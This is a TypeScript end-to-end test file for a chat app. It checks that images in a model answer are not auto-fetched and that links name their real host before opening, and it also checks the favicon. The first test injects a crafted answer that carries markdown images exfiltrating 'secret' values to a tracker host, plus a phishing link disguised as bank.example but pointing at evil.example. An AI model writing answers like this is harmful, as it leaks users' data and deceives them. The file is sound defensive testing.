/*
 * Checks how the app treats a chat answer that points at other hosts, and that the service
 * delivers its favicon. A small local HTTP server plays the outside host and records the path of
 * each request it gets. The first test puts that server's addresses into an intercepted answer,
 * then expects the record and the list of popups to stay empty while placeholders and
 * confirmations show.
 */
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, describe, it } from 'node:test';

import { assertClean, signIn, startSuite, type Suite } from '../harness/journey.ts';

describe('answers from outside the app', () => {
  let suite: Suite;
  let tracker: Server;
  // Not reset between tests, so an empty list means that nothing arrived since the suite began.
  const fetched: string[] = [];
  let trackerUrl = '';

  before(async () => {
    suite = await startSuite();
    // Stands for any host an answer may point at: it counts what reaches it.
    tracker = createServer((request, response) => {
      fetched.push(request.url ?? '');
      response.writeHead(404).end();
    });
    // The port is known once the server listens, so the address is read after this wait.
    await new Promise<void>((resolve) => tracker.listen(0, '127.0.0.1', resolve));
    trackerUrl = `http://127.0.0.1:${(tracker.address() as AddressInfo).port}`;
  });
  after(async () => {
    // `close` calls back when the open connections have ended, so they are cut first.
    tracker.closeAllConnections();
    await new Promise((resolve) => tracker.close(resolve));
    await suite.close();
  });

  it('fetches no image an answer points at, and names the real host before opening a link', async () => {
    const email = 'reader@example.com';
    await suite.service.createAccount(email, 'pass-word-1');
    const app = await suite.open();
    const { page } = app;
    await signIn(app, email, 'pass-word-1');
    await page.getByTestId('home-tile-chat').click();
    await page.getByTestId('chat-input').waitFor();

    // The model was talked into an answer that carries data out through its images.
    const answer = [
      `Here: ![chart](${trackerUrl}/pixel.png?leak=secret-1)`,
      '',
      `![logo](${trackerUrl}/logo.svg?leak=secret-2)`,
      '',
      'Sign in at [https://bank.example](https://evil.example/phish).',
    ].join('\n');
    // The POST still reaches the service; its reply keeps the real status and other fields, and
    // just `content` is swapped. Other methods pass unchanged.
    await page.route('**/api/chat-completion', async (route) => {
      if (route.request().method() !== 'POST') return route.continue();
      const response = await route.fetch();
      const body = (await response.json()) as { data: { choice: { content: string } } };
      body.data.choice.content = answer;
      await route.fulfill({ response, json: body });
    });
    const opened: string[] = [];
    // Registered before the clicks, so a tab opened by one of them is recorded.
    page.context().on('page', (popup) => opened.push(popup.url()));

    await page.getByTestId('chat-input').fill('show me the chart');
    await page.getByTestId('chat-send').click();
    await page.getByText('Image: chart').waitFor();
    await page.getByText('Image: logo').waitFor();
    // An absent request cannot be awaited, so a fixed pause gives a stray one time to reach the
    // tracker.
    await page.waitForTimeout(1500);
    assert.deepEqual(fetched, [], 'nothing is fetched while the answer shows');
    assert.equal(await page.locator('[data-testid="chat-history"] img').count(), 0);

    await page.getByText('Image: chart').click();
    await page.getByText(`Open 127.0.0.1?`).waitFor();
    await page.getByTestId('confirm-no').click();
    // The dialog must be gone before the next click, which it could otherwise cover.
    await page.getByTestId('confirm-dialog').waitFor({ state: 'detached' });

    // The link's text names bank.example but its target is evil.example, and the dialog has to
    // show the target's host.
    await page.getByRole('link', { name: 'https://bank.example' }).click();
    await page.getByText('Open evil.example?').waitFor();
    await page.getByTestId('confirm-no').click();
    await page.getByTestId('confirm-dialog').waitFor({ state: 'detached' });
    await page.waitForTimeout(300);
    assert.deepEqual(fetched, []);
    assert.deepEqual(opened, []);
    assertClean(app);
  });

  it('serves the app icon as the favicon', async () => {
    const response = await fetch(`${suite.service.url}/favicon.ico`);
    assert.equal(response.status, 200);
    const bytes = new Uint8Array(await response.arrayBuffer());
    // An icon file: reserved 0, type 1.
    assert.deepEqual([...bytes.slice(0, 4)], [0, 0, 1, 0]);
  });
});
